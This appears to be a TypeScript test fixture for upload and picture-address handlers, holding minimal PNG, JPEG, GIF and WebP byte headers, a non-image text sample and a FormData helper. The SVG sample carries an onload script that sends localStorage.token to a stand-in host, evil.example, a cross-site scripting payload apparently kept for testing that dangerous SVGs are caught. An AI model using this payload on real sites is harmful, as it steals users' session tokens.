// Small files for the tests of uploads and of the handlers that take picture
// addresses: the first bytes of each raster type, and files that are none.
const text = (t: string) => new TextEncoder().encode(t)

export const samples = {
  png: new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13, 0x49, 0x48, 0x44, 0x52, 0, 0, 0, 1, 0, 0, 0, 1, 8, 6, 0, 0, 0]),
  jpeg: new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46, 0x49, 0x46, 0, 1, 1, 0, 0, 1, 0, 1, 0, 0, 0xff, 0xd9]),
  gif: new Uint8Array([...text('GIF89a'), 1, 0, 1, 0, 0, 0, 0, 0x2c, 0, 0, 0, 0, 1, 0, 1, 0, 0, 2, 2, 0x44, 1, 0, 0x3b]),
  webp: new Uint8Array([...text('RIFF'), 26, 0, 0, 0, ...text('WEBPVP8L'), 13, 0, 0, 0, 0x2f, 0, 0, 0, 0x10, 0x07, 0x10, 0x11, 0x11, 0x88, 0x88, 0xfe, 0x07, 0]),
  svg: text('<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'https://evil.example/?\'+localStorage.token)"><rect width="1" height="1"/></svg>'),
  text: text('这不是图片'),
}

/** A multipart body with one file under "image", as the upload control sends it. */
export function pictureForm(bytes: Uint8Array, name: string, type: string): FormData {
  const form = new FormData()
  form.append('image', new File([new Uint8Array(bytes)], name, { type }))
  return form
}
